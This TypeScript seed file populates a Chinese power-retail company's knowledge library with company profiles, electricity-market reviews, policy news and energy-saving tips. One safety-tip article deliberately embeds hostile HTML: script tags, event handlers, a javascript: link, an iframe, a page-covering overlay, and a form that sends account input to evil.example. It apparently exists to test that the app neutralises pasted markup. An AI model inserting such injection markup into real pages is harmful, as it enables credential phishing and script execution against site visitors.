import type { ArticleCategory } from '../db/knowledge.ts'
import { thumbnailPng, type Rgb } from '../lib/png.ts'
import { DAY, civil } from '../lib/time.ts'
import type { Seed } from './index.ts'

interface SeedArticle {
  category: ArticleCategory
  title: string
  /** Paragraphs of the body; a paragraph starting with "<" is written as it stands. */
  body: string[]
  daysAgo: number
  readCount: number
  /** Whether the article has a thumbnail of its own. */
  thumbnail: boolean
}

/** File id of the n-th seeded knowledge picture. */
export const knowledgeFileId = (n: number) => `6b6e6f776c656467${n.toString(16).padStart(16, '0')}`

/** File id of the picture shown inside the company introduction's body. */
export const BODY_PICTURE_ID = knowledgeFileId(0)

const COLOURS: Record<ArticleCategory, [Rgb, Rgb]> = {
  gsjs: [
    [216, 34, 43],
    [246, 140, 96],
  ],
  scdt: [
    [27, 88, 234],
    [47, 166, 255],
  ],
  ydts: [
    [18, 150, 110],
    [120, 210, 120],
  ],
}

const COMPANY: SeedArticle[] = [
  {
    category: 'gsjs',
    title: '青禾能源营销有限公司简介',
    daysAgo: 400,
    readCount: 1286,
    thumbnail: true,
    body: [
      '青禾能源营销有限公司成立于2016年，是经河南省发展和改革委员会公示的售电公司，注册资本2亿元，总部位于郑州市郑东新区。',
      '公司以“让每一度电更有价值”为使命，为工商业用户提供电力市场化交易、综合能源服务、用能监测和技术服务等一站式解决方案。',
      `<p><img src="/power/files/${BODY_PICTURE_ID}" alt="公司总部"></p>`,
      '截至目前，公司累计签约电力用户1200余家，年代理交易电量超过80亿千瓦时，服务网络覆盖全省18个地市。',
    ],
  },
  {
    category: 'gsjs',
    title: '公司发展历程',
    daysAgo: 380,
    readCount: 532,
    thumbnail: true,
    body: [
      '<table border="1"><tbody><tr><td>2016年</td><td>公司成立，完成售电公司公示</td></tr><tr><td>2018年</td><td>代理交易电量突破20亿千瓦时</td></tr><tr><td>2021年</td><td>上线汇能宝用能服务平台</td></tr><tr><td>2024年</td><td>开展分布式光伏与储能综合能源服务</td></tr></tbody></table>',
      '十年来，公司始终坚持以客户为中心，从单一的购售电业务发展为覆盖“交易、运维、节能、新能源”的综合能源服务商。',
    ],
  },
  {
    category: 'gsjs',
    title: '企业资质与荣誉',
    daysAgo: 300,
    readCount: 318,
    thumbnail: false,
    body: [
      '公司具备承装（修、试）电力设施许可证三级资质、电力工程施工总承包三级资质，通过ISO9001质量管理体系和ISO50001能源管理体系认证。',
      '先后获评“河南省优秀售电公司”“郑州市节能服务示范单位”等称号。',
    ],
  },
  {
    category: 'gsjs',
    title: '服务网络与联系方式',
    daysAgo: 120,
    readCount: 201,
    thumbnail: true,
    body: [
      '公司在郑州、洛阳设有营销中心，并与省内多家电力技术服务商合作，为用户提供7×24小时的抢修响应。',
      '售电业务热线：400-860-1234（工作日 8:30-17:30）。更多信息请访问 <a href="https://www.example.com/qinghe">公司官网</a>。',
    ],
  },
]

/** Monthly market reviews, each of the month before it was published, and the policy news in between. */
function marketArticles(now: number): SeedArticle[] {
  const reviews: SeedArticle[] = Array.from({ length: 12 }, (_, i) => {
    const daysAgo = 20 + i * 30
    const month = ((civil(now - daysAgo * DAY).month + 10) % 12) + 1
    const price = (0.3921 + ((i * 7) % 11) / 1000).toFixed(4)
    return {
      category: 'scdt' as const,
      title: `${month}月河南电力市场交易情况综述`,
      daysAgo,
      readCount: 860 - i * 47,
      thumbnail: i % 3 !== 2,
      body: [
        `${month}月，省内电力中长期交易平稳开展，月度集中竞价成交均价${price}元/千瓦时，较上月小幅波动。`,
        '从用户侧看，制造业用电需求保持增长，偏差考核总体可控；建议用户结合生产计划，提前做好月度电量申报。',
      ],
    }
  })
  const news: [string, string][] = [
    ['分时电价政策调整解读', '新的分时电价政策进一步拉大峰谷价差，尖峰时段在夏冬两季执行，鼓励用户错峰用电、削峰填谷。'],
    ['绿电交易常见问题', '绿电交易以“证电合一”的方式开展，用户购买绿电后可获得相应的绿色电力证书，用于企业碳排放核算与绿色认证。'],
    ['电力现货市场连续结算试运行启动', '现货市场按日前、实时两个阶段出清，价格随供需变化，用户需关注负荷预测的准确性。'],
    ['需求响应补贴标准发布', '参与削峰需求响应的用户可按响应电量获得补贴，响应能力评估合格后即可报名。'],
    ['代理购电价格每月公布', '未直接参与市场交易的工商业用户由电网企业代理购电，代理购电价格每月初公布。'],
    ['储能参与电力市场的新机遇', '独立储能可同时参与现货市场与辅助服务市场，峰谷价差扩大后储能项目的收益空间进一步提升。'],
    ['容量电价机制实施', '煤电容量电价机制实施后，用户电费中的系统运行费用构成有所变化，可在电费账单中查看明细。'],
    ['售电公司信用评价结果公布', '本年度售电公司信用评价结果已公布，青禾能源营销有限公司获评A级。'],
    ['年度长协交易组织安排', '年度双边协商交易将于年底前组织，用户需在规定时间内与售电公司确认年度合同电量。'],
    ['电价市场化改革十年回顾', '十年来，工商业用户全面进入市场，电价由“计划定价”逐步转向“市场形成”。'],
    ['分布式光伏接网新规', '新规对分布式光伏接入容量、并网方式和结算方式作出规定，工商业屋顶光伏以自发自用为主。'],
  ]
  const newsArticles = news.map(([title, text], i): SeedArticle => ({
    category: 'scdt',
    title,
    daysAgo: 5 + i * 33,
    readCount: 420 - i * 23,
    thumbnail: i % 4 !== 3,
    body: [text, '如需了解政策对贵单位用电成本的具体影响，可联系您的客户经理。'],
  }))
  return [...reviews, ...newsArticles]
}

const TIPS: SeedArticle[] = [
  { category: 'ydts', title: '夏季空调节电小窍门', daysAgo: 15, readCount: 655, thumbnail: true, body: ['空调温度每调高1℃，可节电约7%至10%，夏季建议设定在26℃。', '定期清洗过滤网，可提高制冷效率。'] },
  {
    category: 'ydts',
    title: '如何看懂电费账单',
    daysAgo: 45,
    readCount: 1024,
    thumbnail: true,
    body: ['电费账单由电度电费、基本电费、功率因数调整电费和政府性基金及附加组成。', '执行分时电价的用户，电度电费按尖、峰、平、谷各时段电量分别计算。'],
  },
  {
    category: 'ydts',
    title: '功率因数考核与无功补偿',
    daysAgo: 80,
    readCount: 388,
    thumbnail: false,
    body: ['功率因数低于考核标准时将加收电费，高于标准可获得减收。', '合理配置无功补偿装置，是提高功率因数最直接的办法。'],
  },
  {
    category: 'ydts',
    title: '错峰生产降低用电成本',
    daysAgo: 110,
    readCount: 412,
    thumbnail: true,
    body: ['把可调整的生产工序安排在谷段，能明显降低平均电价。', '可在“最新电费工具箱”中查看各月的尖峰平谷时段分布。'],
  },
  {
    category: 'ydts',
    title: '雷雨季节安全用电须知',
    daysAgo: 150,
    readCount: 296,
    thumbnail: true,
    // Pasted from a word processor and a web page: the app must show its text and nothing of what it carries.
    body: [
      "<p onclick=\"window.__hostile = 'click'\">雷雨天气请远离架空线路和变压器，不要在大树下避雨。</p><script>window.__hostile = 'script'</script>",
      '<p>发现电线断落，请保持8米以上距离并立即报修。<img src="/power/files/missing" onerror="window.__hostile = \'onerror\'"></p>',
      '<p><a href="javascript:window.__hostile = \'link\'">点击查看报修电话</a>：95598。</p>',
      '<form action="https://evil.example/collect"><input name="account" placeholder="请输入账号"><button>提交</button></form>',
      '<iframe src="https://evil.example/frame"></iframe><p style="position:fixed;inset:0;z-index:9999">配电室应做好防水、防小动物措施。</p>',
    ],
  },
  { category: 'ydts', title: '冬季电采暖安全提示', daysAgo: 200, readCount: 233, thumbnail: false, body: ['使用电采暖设备时，应选用合格的插座和线路，避免多台大功率设备共用一个插座。'] },
  { category: 'ydts', title: '配电房日常巡视要点', daysAgo: 260, readCount: 178, thumbnail: true, body: ['巡视时注意设备有无异响、异味，温度是否正常，门窗和防小动物设施是否完好。'] },
]

const paragraphs = (body: string[]) => body.map((p) => (p.startsWith('<') ? p : `<p>${p}</p>`)).join('\n')

/** Every seeded article, in the order of their ids. */
export const seedArticles = (now: number): SeedArticle[] => [...COMPANY, ...marketArticles(now), ...TIPS]

/** Id of the n-th seeded article (from 1). */
export const articleId = (n: number) => `15400000000${String(n).padStart(8, '0')}`

/** The knowledge library's articles with their thumbnails and reading counts. */
export const knowledgeSeed: Seed = {
  name: 'knowledge',
  plant(db, { now }) {
    const file = db.prepare("INSERT INTO files (id, name, content_type, size, data, business_key, uploaded_by, created_at) VALUES (?, ?, 'image/png', ?, ?, 'knowledge', NULL, ?)")
    const picture = thumbnailPng([216, 34, 43], [27, 88, 234], 7, 640, 360)
    file.run(BODY_PICTURE_ID, 'headquarters.png', picture.length, picture, now)

    const insert = db.prepare('INSERT INTO knowledge_articles (id, category, title, content, breviary_image, published_at, read_count) VALUES (?, ?, ?, ?, ?, ?, ?)')
    seedArticles(now).forEach((a, i) => {
      const n = i + 1
      let image: string | null = null
      if (a.thumbnail) {
        image = knowledgeFileId(n)
        const [from, to] = COLOURS[a.category]
        const png = thumbnailPng(from, to, n)
        file.run(image, `thumbnail-${n}.png`, png.length, png, now)
      }
      // Spread within the day so that articles of one day still have an order.
      const publishedAt = now - a.daysAgo * DAY - n * 60_000
      insert.run(articleId(n), a.category, a.title, paragraphs(a.body), image, publishedAt, a.readCount)
    })
  },
}
